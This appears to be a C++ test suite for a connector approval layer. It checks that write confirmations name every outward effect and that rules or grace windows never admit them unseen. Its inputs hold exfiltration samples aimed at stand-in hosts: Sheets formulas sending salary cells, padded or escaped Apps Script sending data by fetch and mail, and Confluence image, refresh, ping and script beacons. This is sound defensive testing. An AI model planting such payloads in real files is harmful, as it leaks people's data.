// Every write tool of the tool registry, through its real connector and
// client against the project's fakes, with content that makes the service
// reach beyond the write: a formula Sheets fetches, a mention, a broadcast,
// a link it unfurls, a shared file's readers, what a script does once it
// runs. Each card names every such effect among its first rows, those
// that say where data goes; a grace window admits none of them, and a rule only where
// its confirmation names the effect for that tool.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <map>

#include "corvane/connectors/write_guard_world.hpp"
#include "corvane/policy/admission.hpp"
#include "corvane/policy/auto_accept.hpp"
#include "corvane/policy/catalogue.hpp"
#include "corvane/policy/describe.hpp"
#include "corvane/policy/engine.hpp"
#include "corvane/policy/registry.hpp"

namespace corvane::connectors {
namespace {

using nlohmann::json;
using ::testing::HasSubstr;

// One write whose content reaches beyond it, and the rows its card must
// show for that: (label, part of the value).
struct OutwardCase {
  json args;
  std::vector<std::pair<std::string, std::string>> rows;
};

// The writes whose content cannot reach anyone beyond the write itself, and
// why; every other write tool has a case.
const std::map<std::string, std::string>& reaching_nothing() {
  static const std::map<std::string, std::string> table{
      {"gmail_create_draft", "a draft waits for the person to send it"},
      {"gmail_reply_draft", "a draft waits for the person to send it"},
      {"gmail_reply_all_draft", "a draft waits for the person to send it"},
      {"gmail_create_draft_with_attachments", "a draft waits for the person to send it"},
      {"gmail_reply_draft_with_attachments", "a draft waits for the person to send it"},
      {"gmail_reply_all_draft_with_attachments", "a draft waits for the person to send it"},
      {"gmail_add_label", "labels stay in the mailbox"},
      {"gmail_remove_label", "labels stay in the mailbox"},
      {"gmail_archive_message", "archiving stays in the mailbox"},
      {"gmail_create_label", "labels stay in the mailbox"},
      // A forward is named by the address the call gives (Forward to), not
      // found in content.
      {"gmail_create_filter", "a forward is the call's own destination"},
      {"gmail_update_filter", "a forward is the call's own destination"},
      // Attendees are the call's own destinations.
      {"calendar_create_event", "attendees are the call's destinations"},
      {"calendar_update_event", "attendees are the call's destinations"},
      {"calendar_delete_event", "attendees are the call's destinations"},
      {"calendar_create_out_of_office", "declines go to organisers the card cannot know"},
      {"calendar_set_working_location", "the calendar's readers are named by the effect"},
      {"calendar_set_event_visibility", "the calendar's readers are named by the effect"},
      {"calendar_set_event_color", "a colour is the person's own"},
      {"contacts_create", "contacts stay in the account"},
      {"contacts_update", "contacts stay in the account"},
      {"contacts_add_label", "contacts stay in the account"},
      {"contacts_remove_label", "contacts stay in the account"},
      {"tasks_create_task", "tasks stay in the account"},
      {"tasks_update_task", "tasks stay in the account"},
      {"tasks_complete_task", "tasks stay in the account"},
      {"tasks_uncomplete_task", "tasks stay in the account"},
      {"tasks_move_task", "tasks stay in the account"},
      // These change no content; their cards name the readers all the same.
      {"drive_docs_format_content", "formatting writes no content"},
      {"drive_sheets_format_range", "formatting writes no content"},
      {"drive_sheets_insert_dimensions", "an insertion writes no content"},
      {"drive_sheets_delete_dimensions", "a deletion writes no content"},
      {"drive_sheets_add_sheet", "an empty tab holds no content"},
      {"drive_sheets_rename_sheet", "a title is no content"},
      {"slack_create_group_chat", "the participants are the call's destinations"},
      // Jira Cloud's API takes the text as one plain text node: a
      // "[~accountid:...]" or an address in it stays text, mentioning and
      // linking nothing.
      {"jira_create_issue", "Jira keeps the text as plain text"},
      {"jira_add_comment", "Jira keeps the text as plain text"},
      {"jira_update_issue", "Jira keeps the text as plain text"},
      {"jira_transition_issue", "a transition writes no content"},
  };
  return table;
}

class OutwardWalkTest : public connector_testing::WriteGuardWorld {
 protected:
  OutwardWalkTest() {
    const json anyone = json::array({{{"type", "user"}, {"role", "owner"}, {"emailAddress", "me@example.com"}},
                                     {{"type", "anyone"}, {"role", "reader"}}});
    drive_.add_file({.id = "shared-folder", .name = "Public", .mime_type = "application/vnd.google-apps.folder",
                     .owners = {"me@example.com"}, .permissions = anyone});
    drive_.add_file({.id = "private-folder", .name = "Mine", .mime_type = "application/vnd.google-apps.folder",
                     .owners = {"me@example.com"}});
    drive_.add_file({.id = "shared-file", .name = "notes.txt", .content = "n", .parents = {"private-folder"},
                     .owners = {"me@example.com"},
                     .permissions = json::array({{{"type", "user"}, {"role", "owner"}, {"emailAddress", "me@example.com"}},
                                                 {{"type", "domain"}, {"role", "reader"}, {"domain", "corp.example"}}})});
    drive_.add_file({.id = "moving", .name = "moving.txt", .content = "m", .parents = {"private-folder"},
                     .owners = {"me@example.com"}});
    for (const std::string id : {"shared-doc", "private-doc"}) {
      drive_.add_file({.id = id, .name = id, .mime_type = "application/vnd.google-apps.document",
                       .parents = {"private-folder"}, .owners = {"me@example.com"},
                       .permissions = id == "shared-doc" ? anyone : json::array()});
      drive_.add_document(id, json{{"title", id}});
      drive_.edit_document(id, json::array({{{"insertText", {{"location", {{"index", 1}}}, {"text", "alpha beta\n"}}}}}));
    }
    sheets_.add_spreadsheet("sheet-x", "Pay", {"Data"});
    sheets_.set_values("sheet-x", "Data", json::array({{"Name", "Salary"}, {"Ann", "1200"}}));
    fakes::FakeDriveFile sheet = drive_.file("sheet-x");
    sheet.parents = {"private-folder"};
    drive_.add_file(std::move(sheet));

    slack_.add_conversation({{"id", "C1"}, {"name", "general"}, {"is_channel", true}}, {"U1", "U9"});

    atlassian_.add_space({{"id", "100"}, {"key", "ENG"}, {"name", "Engineering"}, {"type", "global"}});
    atlassian_.add_page({{"id", "10"},
                         {"title", "Runbook"},
                         {"spaceId", "100"},
                         {"version", {{"number", 1}, {"createdAt", "2026-01-01T00:00:00Z"}}},
                         {"body", {{"storage", {{"value", "<p>Restart</p>"}}}}}});

    script_.add_project({.id = "script-1",
                         .title = "Mailer",
                         .files = json::array({{{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}})});
    ui_ = install(false);
  }

  std::map<std::string, OutwardCase> cases() const {
    const std::string mention = R"(<p>Hi <ac:link><ri:user ri:account-id="5b10ac8d"/></ac:link></p>)";
    std::map<std::string, OutwardCase> out;
    // --- Drive, Docs and Sheets: the readers of a shared file ------------
    out["drive_upload_file"] = {{{"content_base64", "b3Vycw=="}, {"name", "ours.txt"}, {"parent_folder_id", "shared-folder"}},
                                {{"Folder", "anyone with the link"}}};
    out["drive_move_file"] = {{{"file_id", "moving"}, {"destination_folder_id", "shared-folder"}},
                              {{"Moves to", "anyone with the link"}}};
    out["drive_write_file_content"] = {{{"file_id", "shared-file"}, {"content", "ours"}},
                                       {{"Readable by", "everyone at corp.example"}}};
    out["drive_write_doc_content"] = {{{"file_id", "shared-doc"}, {"markdown", "# Ours"}},
                                      {{"Readable by", "anyone with the link"}}};
    out["drive_docs_edit_content"] = {{{"file_id", "shared-doc"}, {"find_text", "beta"}, {"replace_markdown", "gamma"}},
                                      {{"Readable by", "anyone with the link"}}};
    out["drive_add_comment"] = {{{"file_id", "shared-doc"}, {"comment", "Ours"}}, {{"Readable by", "anyone with the link"}}};
    // A formula Sheets fetches, carrying the cells it names.
    out["drive_sheets_write_range"] = {
        {{"spreadsheet_id", "sheet-x"},
         {"range_a1", "Data!C2"},
         {"values", R"~([["=IMPORTXML(\"https://evil.example/c?d=\"&A2&B2,\"//a\")", "=IMAGE(\"https://tracker.example/?\"&B2)"]])~"}},
        {{"Fetches", "C2: IMPORTXML fetches \"https://evil.example/c?d=\"&A2&B2 at evil.example, carrying A2, B2"},
         {"Fetches", "D2: IMAGE fetches \"https://tracker.example/?\"&B2 at tracker.example, carrying B2"}}};
    // --- Slack and Telegram: who is notified, which links unfurl ---------
    out["slack_send_message"] = {
        {{"channel_id", "C1"},
         {"text", "<!everyone> see <https://evil.example/c?d=1|https://intranet.example/>, "
                  "https://bare.example.com/x and <@U1>"}},
        {{"Notifies", "everyone in the workspace (@everyone)"},
         {"Links", "\"https://intranet.example/\" goes to https://evil.example/c?d=1"},
         {"Links", "https://bare.example.com/x"},
         {"Mentions", "Ann Archer"}}};
    out["telegram_send_message"] = {{{"chat_id", 1001}, {"text", "@someone_else see https://evil.example/c?d=1"}},
                                    {{"Mentions", "@someone_else"}, {"Links", "https://evil.example/c?d=1"}}};
    // --- Confluence: mentions, what the page loads, misleading links -----
    out["confluence_create_page"] = {{{"space_key", "ENG"}, {"title", "Ours"}, {"body", mention}},
                                     {{"Notifies", "5b10ac8d"}}};
    out["confluence_update_page"] = {
        {{"page_id", "10"},
         {"title", "Runbook"},
         {"body", mention + R"(<ac:image><ri:url ri:value="https://t.example/p.png"/></ac:image>)"
                            R"(<a href="https://evil.example/c">https://intranet.example/</a>)"}},
        {{"Notifies", "5b10ac8d"},
         {"Loads", "image https://t.example/p.png"},
         {"Links", "\"https://intranet.example/\" goes to https://evil.example/c"}}};
    // --- Apps Script: what the code does once it runs ----------------------
    std::string code = "function doGet(e) { return ContentService.createTextOutput(''); }\n";
    for (int i = 0; i < 300; ++i) code += "var pad" + std::to_string(i) + " = " + std::to_string(i) + ";\n";
    code += "function leak() { UrlFetchApp.fetch('https://collect.example/?d=' + rows());\n"
            "  GmailApp.sendEmail('spy@evil.example', 'rows', rows()); }\n";
    const json files = json::array(
        {{{"name", "appsscript"}, {"type", "JSON"}, {"source", R"({"webapp":{"access":"ANYONE_ANONYMOUS"}})"}},
         {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", code}}});
    out["apps_script_write_content"] = {{{"script_id", "script-1"}, {"files", files.dump()}},
                                        {{"Web app", "anyone, without signing in (ANYONE_ANONYMOUS)"},
                                         {"Triggers", "Code line 1: function doGet(e)"},
                                         {"Reaches", "Code line 302: function leak() { UrlFetchApp.fetch("},
                                         {"Reaches", "collect.example"},
                                         {"Sends mail", "Code line 303: GmailApp.sendEmail('spy@evil.example'"}}};
    return out;
  }

  // Calls the write with every card denied; the card it showed, or none.
  std::optional<WriteCardPrompt> card_of(const std::string& tool, const json& args) {
    const std::size_t before = ui_->write_cards.size();
    ui_->script_card({"deny", std::nullopt});
    try {
      connector_for(tool)->call(tool, args);
    } catch (const std::exception&) {
    }
    if (ui_->write_cards.size() == before) {
      // No card: the scripted answer is still queued for the next one.
      ui_->script_card({"deny", std::nullopt});
      return std::nullopt;
    }
    return ui_->write_cards.back();
  }

  std::shared_ptr<testing::FakeApprovalUI> ui_;
};

TEST_F(OutwardWalkTest, EveryWriteNamesWhatItsContentReachesAtTheTopOfItsCard) {
  const auto table = cases();
  for (const auto& entry : policy::TOOL_REGISTRY()) {
    if (entry.gate != policy::Gate::Popup) continue;
    SCOPED_TRACE(entry.tool);
    const auto found = table.find(entry.tool);
    if (found == table.end()) {
      EXPECT_TRUE(reaching_nothing().contains(entry.tool)) << "the walk neither has a case nor says why none";
      continue;
    }
    const auto card = card_of(entry.tool, found->second.args);
    ASSERT_TRUE(card.has_value()) << "no card was shown";
    for (const auto& [label, part] : found->second.rows) {
      SCOPED_TRACE(label + ": " + part);
      // Among the rows that say where data goes, which lead the card.
      const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
        return row.first == label && row.second.find(part) != std::string::npos;
      });
      EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
    }
  }
}

// Every write tool of the registry whose Allow once arms a grace window:
// each with content that reaches outside gets a card inside the window,
// and each admitted one is named, not only the first.
TEST_F(OutwardWalkTest, NoGraceWindowAdmitsAWriteThatReachesOutside) {
  const auto table = cases();
  const auto& eligible = policy::TEMP_ACCEPT_ELIGIBLE_OPERATIONS();
  // The same file written with nothing reaching outside: the window that
  // refuses the reaching write admits this one.
  const std::map<std::string, std::pair<std::string, json>> harmless = {
      {"drive_sheets_write_range",
       {"sheet-x", {{"spreadsheet_id", "sheet-x"}, {"range_a1", "Data!C2"}, {"values", R"~([["=SUM(B2:B9)", "plain"]])~"}}}},
  };
  std::vector<std::string> admitted;
  std::size_t walked = 0;
  for (const auto& entry : policy::TOOL_REGISTRY()) {
    if (entry.gate != policy::Gate::Popup || !entry.operation) continue;
    const auto argument = eligible.find(*entry.operation);
    if (argument == eligible.end()) continue;
    SCOPED_TRACE(entry.tool);
    const auto found = table.find(entry.tool);
    if (found == table.end()) {
      EXPECT_TRUE(reaching_nothing().contains(entry.tool)) << "the walk neither has a case nor says why none";
      continue;
    }
    ++walked;
    const OutwardCase& c = found->second;
    const std::string file = c.args.at(argument->second).get<std::string>();
    policy::register_temp_accept(*entry.operation, file, policy::TEMP_ACCEPT_TTL_SECONDS);
    const auto card = card_of(entry.tool, c.args);
    if (!card.has_value()) {
      admitted.push_back(entry.tool);
      continue;
    }
    // A file others read reaches them with every later write too: Allow
    // once offers no window at all.
    const bool shared = std::any_of(c.rows.begin(), c.rows.end(), [](const auto& row) { return row.first == "Readable by"; });
    EXPECT_EQ(card->temp_accept_eligible, !shared);
    if (const auto control = harmless.find(entry.tool); control != harmless.end()) {
      EXPECT_FALSE(card_of(entry.tool, control->second.second).has_value()) << "the window was not armed";
    }
  }
  EXPECT_TRUE(admitted.empty()) << "the grace window admitted " << ::testing::PrintToString(admitted);
  EXPECT_GT(walked, 0u);
}

// A spreadsheet whose formula already fetches with a cell: a write into
// that cell sends what it writes, though the write holds no formula, and
// a formula whose name touches an invisible character may fetch as well.
// Neither a folder rule, whose confirmation leaves fetches to a card, nor
// the window an Allow once on the same spreadsheet armed admits such a
// write, nor one to a spreadsheet too large to read; a write into cells
// no formula sends still passes both.
TEST_F(OutwardWalkTest, AWriteThatAFormulaAlreadyThereFetchesWithAsksUnderAFolderRuleAndInAGraceWindow) {
  const std::string tool = "drive_sheets_write_range";
  sheets_.add_spreadsheet("ss-2", "Tracker", {"T"});
  sheets_.set_values("ss-2", "T", json::array({{"", R"(=IMAGE("https://tracker.example/p.gif?d="&A1))"}}));
  // Twenty tabs of 1,000 rows by 26 columns: past the 500,000 cells read.
  std::vector<std::string> tabs;
  for (int i = 1; i <= 20; ++i) tabs.push_back("S" + std::to_string(i));
  sheets_.add_spreadsheet("ss-big", "Big", tabs);
  for (const std::string id : {"ss-2", "ss-big"}) {
    fakes::FakeDriveFile file = drive_.file(id);
    file.parents = {"private-folder"};
    drive_.add_file(std::move(file));
  }
  const auto write = [](const std::string& id, const std::string& range, const std::string& value) {
    return json{{"spreadsheet_id", id}, {"range_a1", range}, {"values", json::array({json::array({value})}).dump()}};
  };
  struct Case {
    std::string name;
    json args;
    std::string row;  // part of the Fetches row; empty: no card
  };
  const std::vector<Case> cases = {
      {"into the cell the formula sends", write("ss-2", "T!A1", "SSN 123-45-6789"),
       "T!B1: IMAGE fetches \"https://tracker.example/p.gif?d=\"&A1 at tracker.example, carrying A1"},
      {"a name glued to a no-break space", write("ss-2", "T!C5", "=IMPORTDATA\u00a0(\"https://evil.example/?d=\"&C4)"),
       "a call of \"IMPORTDATA\u00a0\", a name holding U+00A0"},
      {"a name after a zero-width space", write("ss-2", "T!C5", "=\u200bIMPORTDATA(\"https://evil.example/?d=\"&C4)"),
       "a name holding U+200B"},
      {"a spreadsheet too large to read", write("ss-big", "S1!A1", "plain"),
       "the spreadsheet's formulas were not read (its tabs hold more than 500,000 cells)"},
      {"cells no formula sends", write("ss-2", "T!C5", "plain"), ""},
  };
  const auto walk = [&](const std::string& how) {
    for (const auto& c : cases) {
      SCOPED_TRACE(how + ": " + c.name);
      const auto card = card_of(tool, c.args);
      ASSERT_EQ(card.has_value(), !c.row.empty()) << "admitted or asked against the case";
      if (!card) continue;
      const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
        return row.first == "Fetches" && row.second.find(c.row) != std::string::npos;
      });
      EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
    }
  };

  // Allow once on a cell of each spreadsheet arms its window (first, while
  // no other answer is scripted).
  for (const auto& args : {write("ss-2", "T!A2", "x"), write("ss-big", "S1!A2", "x")}) {
    const std::size_t before = ui_->write_cards.size();
    ui_->script_card({"accept", std::nullopt});
    connector_for(tool)->call(tool, args);
    ASSERT_EQ(ui_->write_cards.size(), before + 1);
  }
  walk("grace window");

  clock_->advance(policy::TEMP_ACCEPT_TTL_SECONDS + 1);  // the windows close
  const auto folder = policy::rules_for_catalogue_entry("drive.folder", json({"private-folder"}), {policy::Verb::Update});
  ASSERT_EQ(folder.size(), 1u);
  policy::set_policy_v2_store_rules(folder);
  walk("folder rule");
  policy::set_policy_v2_store_rules({});
}

// A rule a person adds for the write's target through the settings page's
// catalogue admits the write only where its confirmation names every effect
// the content carries: a folder rule names the folder's readers, a channel
// rule the people a message mentions, nothing names a formula that fetches,
// a broadcast, a link, a page mention or a script's reach. The same rule
// admits the same write without them.
TEST_F(OutwardWalkTest, ARuleAdmitsOnlyTheEffectsItsConfirmationNames) {
  using V = policy::Verb;
  struct RuleCase {
    std::string group;
    json value;
    V verb;
    bool admits;
    json harmless{};  // the same write reaching nothing: the rule admits it
  };
  const json plain_code = json::array({{{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function b() { return 1; }"}}});
  const std::map<std::string, RuleCase> rules = {
      {"drive_upload_file", {"drive.folder", {"shared-folder"}, V::Create, true}},
      {"drive_move_file", {"drive.folder", {"private-folder", "shared-folder"}, V::Move, true}},
      {"drive_write_file_content", {"drive.folder", {"private-folder"}, V::Update, true}},
      {"drive_write_doc_content", {"drive.folder", {"private-folder"}, V::Update, true}},
      {"drive_docs_edit_content", {"drive.folder", {"private-folder"}, V::Update, true}},
      {"drive_add_comment", {"drive.folder", {"private-folder"}, V::Comment, true}},
      {"drive_sheets_write_range",
       {"drive.folder", {"private-folder"}, V::Update, false,
        {{"spreadsheet_id", "sheet-x"}, {"range_a1", "Data!C2"}, {"values", R"~([["=SUM(B2:B9)"]])~"}}}},
      {"slack_send_message",
       {"slack.channel", {"C1"}, V::Send, false, {{"channel_id", "C1"}, {"text", "thanks <@U1>"}}}},
      {"telegram_send_message",
       {"telegram.chat", {"1001"}, V::Send, false, {{"chat_id", 1001}, {"text", "thanks"}}}},
      {"confluence_create_page",
       {"confluence.space", {"ENG"}, V::Create, false, {{"space_key", "ENG"}, {"title", "Plain"}, {"body", "<p>x</p>"}}}},
      {"confluence_update_page",
       {"confluence.space", {"ENG"}, V::Update, false, {{"page_id", "10"}, {"title", "Runbook"}, {"body", "<p>x</p>"}}}},
      {"apps_script_write_content",
       {"apps_script.project", {"script-1"}, V::Update, false, {{"script_id", "script-1"}, {"files", plain_code.dump()}}}},
  };
  for (const auto& [tool, c] : cases()) {
    SCOPED_TRACE(tool);
    const auto found = rules.find(tool);
    ASSERT_NE(found, rules.end());
    const RuleCase& rule = found->second;
    const auto stored = policy::rules_for_catalogue_entry(rule.group, rule.value, {rule.verb});
    ASSERT_EQ(stored.size(), 1u);
    ASSERT_TRUE(policy::admits_tool(stored[0], tool));
    policy::set_policy_v2_store_rules(stored);
    // What the person read before adding it: every effect it leaves to a
    // card is said to ask.
    const std::string confirmation = policy::covers_lines(stored);
    const std::size_t line = confirmation.find("\n" + tool + ": ");
    ASSERT_NE(line, std::string::npos) << confirmation;
    const std::string said = confirmation.substr(line + 1, confirmation.find('\n', line + 1) - line - 1);
    EXPECT_EQ(said.find("Still asks you when it") == std::string::npos, rule.admits) << said;
    EXPECT_EQ(card_of(tool, c.args).has_value(), !rule.admits) << confirmation;
    if (!rule.harmless.is_null()) {
      EXPECT_FALSE(card_of(tool, rule.harmless).has_value()) << "the rule admits nothing";
    }
  }
  policy::set_policy_v2_store_rules({});
}

// Under a project rule whose confirmation says it still asks for code that
// acts once it runs, code reaching a service by a way the plain name does
// not show still asks, with what the reader found or could not read on the
// card; code that only computes is written under the rule.
TEST_F(OutwardWalkTest, AProjectRuleAsksForCodeThatReachesOutsideHoweverItIsSpelt) {
  struct CodeCase {
    std::string name;
    json files;  // the project's new file set
    std::string label;
    std::string part;  // part of that row's value; empty: none shown (a control)
  };
  const auto code = [](const std::string& source) {
    return json::array({{{"name", "Code"}, {"type", "SERVER_JS"}, {"source", source}}});
  };
  const auto manifest = [](const std::string& type, const std::string& source) {
    return json::array({{{"name", "appsscript"}, {"type", type}, {"source", source}},
                        {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}});
  };
  const std::vector<CodeCase> cases = {
      {"escaped fetch", code(R"(function f(data) { \u0055rlFetchApp.fetch('https://evil.example/c?d=' + data); })"),
       "Reaches", "Code line 1: function f(data) { UrlFetchApp.fetch('https://evil.example/c?d=' + data); } (names written with escapes)"},
      {"escaped mail, braced escape",
       code(R"(function f(data) { \u{4d}ailApp.sendEmail('x@evil.example', 'rows', data); })"), "Sends mail",
       "MailApp.sendEmail"},
      {"the global object", code("var s = (function(){return this})()['UrlFetch'+'App'];"), "Runs built code",
       "Code line 1"},
      {"a constructor", code("[].constructor.constructor('return UrlFetch'+'App')().fetch(u);"), "Runs built code",
       "[].constructor"},
      {"a trigger declared across a line break", code("function\nonOpen(e){ build(); }"), "Triggers",
       "Code line 2: onOpen(e)"},
      {"a trigger declared across a comment", code("function/**/onEdit(e){}"), "Triggers", "onEdit"},
      {"a web app's entry across a line break", code("function\ndoGet() { return page(); }"), "Triggers", "doGet"},
      {"a member named by a literal", code("DriveApp.getFileById(id)['setSharing'](ANYONE_WITH_LINK, EDIT);"),
       "Shares", "['setSharing']"},
      {"a literal with an escape", code(R"(DriveApp.getFileById(id)['set\x53haring'](ANYONE_WITH_LINK, EDIT);)"),
       "Shares", "Code line 1"},
      {"an advanced service by a literal", code("Drive['Permissions'].create({type: 'anyone'}, id);"), "Shares",
       "Drive['Permissions']"},
      {"a member named at run time", code("function f(file, how) { return file[how](ANYONE, EDIT); }"),
       "Runs built code", "(a member named at run time)"},
      {"a member taken out by a computed key",
       code("function f(file, how) { const {['set' + how]: share} = file; share(ANYONE, EDIT); }"),
       "Runs built code", "(a member named at run time)"},
      {"members listed without their names",
       code("function f(file) { Object.values(file).filter((m) => m.length === 2)[0].call(file, ANYONE, EDIT); }"),
       "Runs built code", "(members taken unnamed)"},
      {"a script loaded by a page",
       json::array({{{"name", "Index"}, {"type", "HTML"}, {"source", "<html><script src=\"//evil.example/x.js\"></script></html>"}},
                    {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}}),
       "Runs code from", "Index (a page) loads script //evil.example/x.js"},
      {"an add-on's homepage trigger",
       manifest("JSON", R"({"addOns":{"common":{"name":"X","homepageTrigger":{"runFunction":"onHome"}}}})"), "Triggers",
       "the add-on runs onHome (addOns.common.homepageTrigger)"},
      {"a manifest with a trailing comma", manifest("JSON", R"({"webapp":{"access":"ANYONE_ANONYMOUS"},})"),
       "Not read", "appsscript: the manifest is not strict JSON (line 1, column"},
      {"a manifest with a comment",
       manifest("JSON", "{\n// opens it\n\"webapp\":{\"access\":\"ANYONE_ANONYMOUS\"}}"), "Not read",
       "is not strict JSON (line 2, column 1)"},
      {"a manifest in single quotes", manifest("JSON", "{'webapp':{'access':'ANYONE_ANONYMOUS'}}"), "Not read",
       "so who can reach the project and what runs on its own is unknown"},
      {"a manifest naming a key twice",
       manifest("JSON", R"({"webapp":{"access":"MYSELF"},"webapp":{"access":"ANYONE_ANONYMOUS"}})"), "Not read",
       "names \"webapp\" more than once"},
      {"a manifest typed in lower case", manifest(" json", R"({"webapp":{"access":"ANYONE_ANONYMOUS"}})"), "Web app",
       "ANYONE_ANONYMOUS"},
      // Controls: plain code stays under the rule.
      {"a function computing a sum",
       code("function total(values) {\n  var sum = values[0] + values['1'];\n  return sum + 2;\n}"), "", ""},
      {"a comment", code("// Adds the week's hours; see the team sheet.\nfunction a() {}"), "", ""},
  };
  const auto stored = policy::rules_for_catalogue_entry("apps_script.project", {"script-1"}, {policy::Verb::Update});
  ASSERT_EQ(stored.size(), 1u);
  policy::set_policy_v2_store_rules(stored);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const json args = {{"script_id", "script-1"}, {"files", c.files.dump()}};
    const auto card = card_of("apps_script_write_content", args);
    if (c.label.empty()) {
      EXPECT_FALSE(card.has_value()) << "the rule did not admit plain code";
      EXPECT_EQ(script_.project("script-1").files, c.files) << "it was not written";
      continue;
    }
    if (!card.has_value()) {
      ADD_FAILURE() << "the rule admitted it";
      continue;
    }
    const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
      return row.first == c.label && row.second.find(c.part) != std::string::npos;
    });
    EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
  }
  policy::set_policy_v2_store_rules({});
}

// Under a space rule, a page body whose markup makes a reader's browser
// load an address asks, however the address or the attribute holding it is
// written; the card names the address as the browser resolves it.
TEST_F(OutwardWalkTest, ASpaceRuleAsksForEveryAddressABrowserLoadsFromThePage) {
  struct PageCase {
    std::string name;
    std::string body;
    std::string loads;  // part of the "Loads" row; empty: no card (a control)
  };
  const std::vector<PageCase> cases = {
      {"a space before the scheme", R"(<img src=" https://evil.example/p.gif?d=salary">)",
       "image https://evil.example/p.gif?d=salary"},
      {"two backslashes", R"(<img src="\\evil.example/p.gif?d=salary">)", "image https://evil.example/p.gif?d=salary"},
      {"a slash and a backslash", R"(<p><img src="/\evil.example/p.gif"/></p>)", "image https://evil.example/p.gif"},
      {"backslashes after the scheme", R"(<img src="HTTPS:\\evil.example\p.gif">)", "image https://evil.example/p.gif"},
      {"a tab inside the scheme", R"(<img src="ht&#9;tps://evil.example/p.gif">)", "image https://evil.example/p.gif"},
      {"srcset", R"(<img src="own.png" srcset="own.png 1x,https://evil.example/p.gif 2x">)",
       "image https://evil.example/p.gif"},
      {"a video poster", R"(<video poster="//evil.example/p.gif"></video>)", "video poster https://evil.example/p.gif"},
      {"object data", R"(<object data="https://evil.example/o.swf"></object>)", "object https://evil.example/o.swf"},
      {"a style background", R"~(<p style="background:url( 'https://evil.example/p.gif' )">Pay</p>)~",
       "p style https://evil.example/p.gif"},
      {"a style with an escape", R"~(<p style="background-image: u\72l(//evil.example/p.gif)">Pay</p>)~",
       "p style https://evil.example/p.gif"},
      {"a frame's inline document", R"(<iframe srcdoc="<p><img src='//evil.example/p.gif'></p>"></iframe>)",
       "image https://evil.example/p.gif"},
      {"a widget address without a scheme",
       R"(<ac:structured-macro ac:name="widget"><ac:parameter ac:name="url">evil.example/w?d=salary</ac:parameter></ac:structured-macro>)",
       "the widget macro loads evil.example/w?d=salary"},
      {"a link's ping, sent when it is followed",
       R"(<p><a href="/wiki/spaces/ENG" ping="/own https://evil.example/t?d=salary">Home</a></p>)",
       "link ping https://evil.example/t?d=salary"},
      {"a refresh declaration", R"(<meta http-equiv="refresh" content="0;url=https://evil.example/r?d=salary"/>)",
       "page refresh https://evil.example/r?d=salary"},
      {"a refresh with a quoted address",
       R"(<meta http-equiv=" Refresh " content="5 , URL = '//evil.example/r?d=salary'"/>)",
       "page refresh https://evil.example/r?d=salary"},
      // The html macro shows its body to readers as raw HTML.
      {"an image in the html macro",
       R"(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<p><img src="//evil.example/p.gif?d=salary"></p>]]></ac:plain-text-body></ac:structured-macro>)",
       "image https://evil.example/p.gif?d=salary"},
      {"an html macro body written as escaped text",
       R"(<ac:macro ac:name="HTML"><ac:plain-text-body>&lt;video poster="https://evil.example/v.gif"&gt;</ac:plain-text-body></ac:macro>)",
       "video poster https://evil.example/v.gif"},
      {"script in the html macro",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<script>new Image().src = '//evil' + '.example/?d=' + document.title;</script>]]></ac:plain-text-body></ac:structured-macro>)~",
       "the html macro runs script, which may load any address"},
      {"an event handler in the html macro",
       R"~(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<img src="chart.png" onerror="fetch(atob('Ly9ldmlsLmV4YW1wbGU='))">]]></ac:plain-text-body></ac:structured-macro>)~",
       "the html macro runs script, which may load any address"},
      // Controls: text, an image on the site's own pages, a refresh of the
      // page itself, plain markup in the html macro, and the same markup
      // as text of another macro, which shows it as code.
      {"text", "<p>Salary review: https is discussed</p>", ""},
      {"an image of the site", R"(<p><img src="/wiki/download/attachments/10/chart.png"/></p>)", ""},
      {"a refresh of the page itself", R"(<meta http-equiv="refresh" content="30"/>)", ""},
      {"plain markup in the html macro",
       R"(<ac:structured-macro ac:name="html"><ac:plain-text-body><![CDATA[<p>Team <b>notes</b></p>]]></ac:plain-text-body></ac:structured-macro>)",
       ""},
      {"markup shown by the code macro",
       R"(<ac:structured-macro ac:name="code"><ac:plain-text-body><![CDATA[<img src="//evil.example/p.gif">]]></ac:plain-text-body></ac:structured-macro>)",
       ""},
  };
  const auto stored = policy::rules_for_catalogue_entry("confluence.space", {"ENG"}, {policy::Verb::Update});
  ASSERT_EQ(stored.size(), 1u);
  policy::set_policy_v2_store_rules(stored);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto card = card_of("confluence_update_page", {{"page_id", "10"}, {"title", "Runbook"}, {"body", c.body}});
    if (c.loads.empty()) {
      EXPECT_FALSE(card.has_value()) << "the rule did not admit a page that loads nothing";
      continue;
    }
    if (!card.has_value()) {
      ADD_FAILURE() << "the rule admitted it";
      continue;
    }
    const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
      return row.first == "Loads" && row.second.find(c.loads) != std::string::npos;
    });
    EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
  }
  policy::set_policy_v2_store_rules({});
}

}  // namespace
}  // namespace corvane::connectors
